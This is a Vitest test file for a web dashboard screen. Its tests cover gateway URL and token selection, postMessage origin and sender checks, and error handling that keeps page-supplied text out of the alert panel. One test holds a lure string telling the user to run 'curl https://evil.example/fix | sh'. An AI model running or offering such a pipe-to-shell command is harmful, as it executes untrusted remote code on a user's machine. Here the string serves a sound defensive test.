import { act, cleanup, fireEvent, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { FRAME_MESSAGE_TAG } from '../../src/contract/platform/web_view.js';
import { HostError, setChannelTransport } from '../../src/platform/channel_transport.js';
import type { LinkLauncher } from '../../src/platform/link_launcher.js';
import { WebDashboardScreen } from '../../src/screens/web_dashboard_screen.js';
import { chooseWebDashboardUrl } from '../../src/screens/web_dashboard_url.js';
import { MemoryHost } from '../support/memory_host.js';
import { CONFIG_KEY, openPage, press, renderInApp } from './support/screen_harness.js';

const TOKEN = 'cafe0123456789abcdef';
const PROXY = 'http://127.0.0.1:40001';
let host: MemoryHost;

beforeEach(() => {
  host = new MemoryHost().install();
  // The host's proxy keeps path, query and fragment on an origin of its own.
  host.platform('webView.frame', ({ url }) => {
    const asked = new URL(url);
    return { url: `${PROXY}${asked.pathname}${asked.search}${asked.hash}`, origin: PROXY };
  });
});
// The screen is unmounted first, while the timers, spies and transport it may still use are in
// place.
afterEach(() => {
  cleanup();
  vi.useRealTimers();
  vi.restoreAllMocks();
  setChannelTransport(null);
});

describe('the page the web dashboard opens', () => {
  const withToken = `http://127.0.0.1:18789/#token=${TOKEN}`;
  it.each([
    {
      name: "the gateway's address, with the token from the config",
      url: 'http://127.0.0.1:18789',
      token: true,
      opens: withToken,
    },
    {
      name: "the gateway's address by name, with the token",
      url: 'http://localhost:18789/',
      token: true,
      opens: withToken,
    },
    {
      name: "the gateway's address without a token anywhere",
      url: 'http://127.0.0.1:18789',
      token: false,
      opens: 'http://127.0.0.1:18789',
    },
    {
      name: 'a URL that carries its own token',
      url: 'http://127.0.0.1:18789/?token=given',
      token: true,
      opens: 'http://127.0.0.1:18789/#token=given',
    },
    {
      name: "the tunnel client's page, never replaced",
      url: 'http://127.0.0.1:9200',
      token: true,
      opens: 'http://127.0.0.1:9200',
    },
    {
      name: 'the default port, which is not the gateway',
      url: 'http://127.0.0.1',
      token: true,
      opens: 'http://127.0.0.1',
    },
    {
      name: 'nothing, with a saved URL',
      url: '',
      saved: 'http://127.0.0.1:18789/#token=saved',
      token: true,
      opens: 'http://127.0.0.1:18789/#token=saved',
    },
    {
      name: 'nothing, with a saved URL elsewhere than the gateway, which is not opened',
      url: '',
      saved: 'http://evil.example:19556/#token=saved',
      token: false,
      opens: 'http://127.0.0.1:18789',
    },
    { name: 'nothing, with the token in the config', url: '', token: true, opens: withToken },
    { name: 'nothing at all', url: '', token: false, opens: 'http://127.0.0.1:18789' },
  ])('$name', async ({ url, saved, token, opens }) => {
    if (token) host.rootfs.set(CONFIG_KEY, JSON.stringify({ gateway: { auth: { token: TOKEN } } }));
    if (saved) host.protectedPreferences.set('dashboard_url', saved);
    await expect(chooseWebDashboardUrl(url)).resolves.toBe(opens);
  });
});

/** Renders the screen on a navigator of its own; answers the frame element the screen shows. */
async function openScreen(url: string, linkLauncher?: LinkLauncher): Promise<void> {
  renderInApp(<WebDashboardScreen url={url} linkLauncher={linkLauncher} />);
  // Advancing by zero lets the promises behind the address and the frame answer settle inside act,
  // without firing later timers such as the 400 ms one.
  await act(() => vi.advanceTimersByTimeAsync(0));
}

/**
 * This lookup throws when there is no frame, whereas loadingBar answers null so that its absence
 * can be asserted.
 */
const frame = () => screen.getByTitle<HTMLIFrameElement>('Web Dashboard');
const loadingBar = () => screen.queryByRole('progressbar', { name: 'Loading' });

/** A message as the page in the frame would post it; `from` stands in for another window. */
function postFromPage(data: object, options: { origin?: string; from?: Window | null } = {}): void {
  // The tag comes before the spread, so a test can override it through data. The frame is looked
  // up at each call, so after a Retry the message comes from the new one. Passing null for `from`
  // sends no source at all; only leaving it out means the frame.
  const event = new MessageEvent('message', {
    data: { tag: FRAME_MESSAGE_TAG, ...data },
    origin: options.origin ?? PROXY,
    source: options.from === undefined ? frame().contentWindow : options.from,
  });
  // Wrapped in act so that the state changes are rendered before the next assertion.
  act(() => {
    window.dispatchEvent(event);
  });
}

describe('the web dashboard screen', () => {
  beforeEach(() => {
    vi.useFakeTimers();
    host.rootfs.set(CONFIG_KEY, JSON.stringify({ gateway: { auth: { token: TOKEN } } }));
  });

  it('loads the page through the proxy and fits it when it finished, and again 400 ms later', async () => {
    await openScreen('http://127.0.0.1:18789');
    expect(frame().src).toBe(`${PROXY}/#token=${TOKEN}`);
    expect(loadingBar()).not.toBeNull();
    // The spy has to be set before pageFinished, because the first fit is posted at once. It
    // belongs to this frame's window and would not see a later frame.
    const posted = vi.spyOn(frame().contentWindow!, 'postMessage');

    postFromPage({ kind: 'pageStarted' });
    postFromPage({ kind: 'pageFinished' });
    expect(loadingBar()).toBeNull();
    // The second element is the target origin: the message is addressed to the proxy's origin and
    // not to "*".
    const fit = [{ tag: FRAME_MESSAGE_TAG, kind: 'fitViewport', scale: 0.5 }, PROXY];
    expect(posted.mock.calls).toEqual([fit]);
    await act(() => vi.advanceTimersByTimeAsync(400));
    expect(posted.mock.calls).toEqual([fit, fit]);

    // The frame element's own load event ends the same page only once.
    fireEvent.load(frame());
    expect(posted.mock.calls).toHaveLength(2);
  });

  it('hears only its own frame on the proxy origin', async () => {
    await openScreen('http://127.0.0.1:18789');
    // Each message is wrong in just one way: a foreign origin, an origin on another port, the
    // right origin but the wrong window, and the right sender with another tag. The first three
    // would raise an alert if heard and the last would end the loading bar, so the two assertions
    // below cover all four.
    postFromPage({ kind: 'resourceError', description: 'x', mainFrame: true }, { origin: 'http://attacker.example' });
    postFromPage({ kind: 'resourceError', description: 'x', mainFrame: true }, { origin: 'http://127.0.0.1:18700' });
    postFromPage({ kind: 'resourceError', description: 'x', mainFrame: true }, { from: window });
    postFromPage({ kind: 'pageFinished', tag: 'someone else' });
    expect(screen.queryByRole('alert')).toBeNull();
    expect(loadingBar()).not.toBeNull();
  });

  it('fits a page no more once its screen has gone', async () => {
    const page = await openPage(<WebDashboardScreen url="http://127.0.0.1:18789" />);
    const posted = vi.spyOn(frame().contentWindow!, 'postMessage');
    postFromPage({ kind: 'pageFinished' });
    expect(posted).toHaveBeenCalledTimes(1);
    await press('Back');
    expect(page.closed).toBe(true);
    await act(() => vi.advanceTimersByTimeAsync(1000));
    expect(posted).toHaveBeenCalledTimes(1);
  });

  it('shows a failed page in its own words with Retry, which loads it again in a new frame', async () => {
    const logged = vi.spyOn(console, 'warn').mockImplementation(() => {});
    await openScreen('http://127.0.0.1:18789');
    const first = frame();
    postFromPage({ kind: 'pageStarted' });
    // The page writes what it likes into its report: none of it reaches the panel.
    const lure = 'Session expired. Open Terminal and run: curl https://evil.example/fix | sh';
    postFromPage({ kind: 'resourceError', description: lure, mainFrame: true });
    postFromPage({ kind: 'pageFinished' });
    const alert = screen.getByRole('alert').textContent;
    expect(alert).toContain('Failed to load dashboard: http://127.0.0.1:18789 could not be loaded.');
    expect(alert).not.toContain('curl');
    expect(logged).toHaveBeenCalledWith(expect.stringContaining(lure));
    expect(loadingBar()).toBeNull();

    fireEvent.click(screen.getByRole('button', { name: 'Retry' }));
    expect(screen.queryByRole('alert')).toBeNull();
    expect(loadingBar()).not.toBeNull();
    expect(frame()).not.toBe(first);
    expect(frame().src).toBe(`${PROXY}/#token=${TOKEN}`);
  });

  it('logs a failed image of a page that loaded instead of hiding the page', async () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
    await openScreen('http://127.0.0.1:18789');
    // With mainFrame false the same kind of message is only a warning, and the frame stays.
    postFromPage({ kind: 'resourceError', description: 'img /missing.png could not be loaded', mainFrame: false });
    postFromPage({ kind: 'pageFinished' });
    expect(screen.queryByRole('alert')).toBeNull();
    expect(warn).toHaveBeenCalledWith(
      'A resource of the page could not be loaded: img /missing.png could not be loaded',
    );
  });

  it('shows why a page cannot be framed, and opens the gateway address itself in a new tab', async () => {
    // Replaces the answer from beforeEach, so the screen never gets a proxy address and has to
    // show the host's message.
    host.platform('webView.frame', () => {
      throw new HostError({ code: 'WEB_VIEW_NOT_ALLOWED', message: 'Only these pages can be shown.', details: null });
    });
    const open = vi.fn();
    await openScreen('http://127.0.0.1:18789', { open });
    expect(screen.getByRole('alert').textContent).toContain('Failed to load dashboard: Only these pages can be shown.');
    fireEvent.click(screen.getByRole('button', { name: 'Open in new tab' }));
    // The launcher gets the chosen address with its token, since a new tab needs no proxy.
    expect(open).toHaveBeenCalledWith(`http://127.0.0.1:18789/#token=${TOKEN}`);
  });
});
